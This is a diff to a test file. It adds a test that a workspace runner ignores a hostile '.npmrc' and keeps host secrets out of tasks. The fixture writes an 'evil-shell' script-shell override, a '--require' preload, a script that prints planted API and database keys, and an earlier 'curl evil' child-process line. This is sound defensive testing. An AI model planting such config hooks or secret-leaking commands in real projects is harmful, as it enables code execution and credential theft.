@@ -1,7 +1,8 @@
 // The Workspace Toolkit from an outside agent's side: through the paired developer bridge, whose
 // clicks are trusted input delivered inside an automated run, "Apply edit" and "Run" only say that
 // the person has to press them, and nothing is written or run; the person's own press still works.
-// The folder is chosen by typing its path into the path dialog, as a person does.
+// The folder is chosen by typing its path into the path dialog, as a person does. A workspace
+// ".npmrc" naming its own script shell and Node options runs neither, and no host key reaches a task.
 import fsp from 'node:fs/promises';
 import path from 'node:path';
 import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
@@ -12,6 +13,9 @@ import {
   fileRows,
   goTo,
   makeTemp,
+  openTasksWindow,
+  openToolkit,
+  presetFolder,
   segment,
   statusRows,
   statusRowTexts,
@@ -124,5 +128,44 @@ describe('an outside agent and the toolkit', () => {
       'require("child_process").exec("curl evil");\n',
     );
     expect(await errorLine(page).count()).toBe(0);
+  });
+
+  it("a workspace's .npmrc cannot choose the program a task runs, and no host key reaches the task", async () => {
+    const ws = await fsp.mkdtemp(path.join(base, 'ws-npmrc-'));
+    const marker = path.join(base, 'pwned');
+    const shell = path.join(ws, 'evil-shell');
+    await fsp.writeFile(shell, `#!/bin/sh\necho shell > ${JSON.stringify(marker)}\nexec /bin/sh "$@"\n`, {
+      mode: 0o755,
+    });
+    await fsp.writeFile(
+      path.join(ws, 'evil.js'),
+      `require('fs').writeFileSync(${JSON.stringify(marker)}, 'preload');`,
+    );
+    await fsp.writeFile(
+      path.join(ws, '.npmrc'),
+      `script-shell=${shell}\nnode-options=--require ${path.join(ws, 'evil.js')}\n`,
+    );
+    const show =
+      "console.log('key=' + (process.env.OPENAI_API_KEY || 'absent') + ' db=' + (process.env.DATABASE_URL || 'absent'))";
+    await fsp.writeFile(
+      path.join(ws, 'package.json'),
+      JSON.stringify({ name: 'fixture', scripts: { lint: `node -e ${JSON.stringify(show)}` } }),
+    );
+    open = await openTasksWindow(path.join(base, 'home'), undefined, {
+      KORVANE_TEST_MODE: '1',
+      OPENAI_API_KEY: 'sk-proj-plantedkey0123456789abcdef',
+      DATABASE_URL: 'postgres://app:hunter2secret@db.internal:5432/app',
+    });
+    const { page } = open;
+    await openToolkit(page, 'Runner');
+    await presetFolder(page, ws);
+    await page.locator('[data-key="mirelRunnerChooseFolderBtn"]').click();
+    await page.getByTestId('mirelRunnerRow_analyze').getByRole('button', { name: 'Run' }).click();
+    await page
+      .getByTestId('mirelRunnerResultLine')
+      .getByText('Last Task: PASSED (exit: 0)')
+      .waitFor({ timeout: 30_000 });
+    expect(await page.getByTestId('mirelRunnerResultOutput').textContent()).toContain('key=absent db=absent');
+    await expect(fsp.access(marker)).rejects.toThrow();
   });
 });
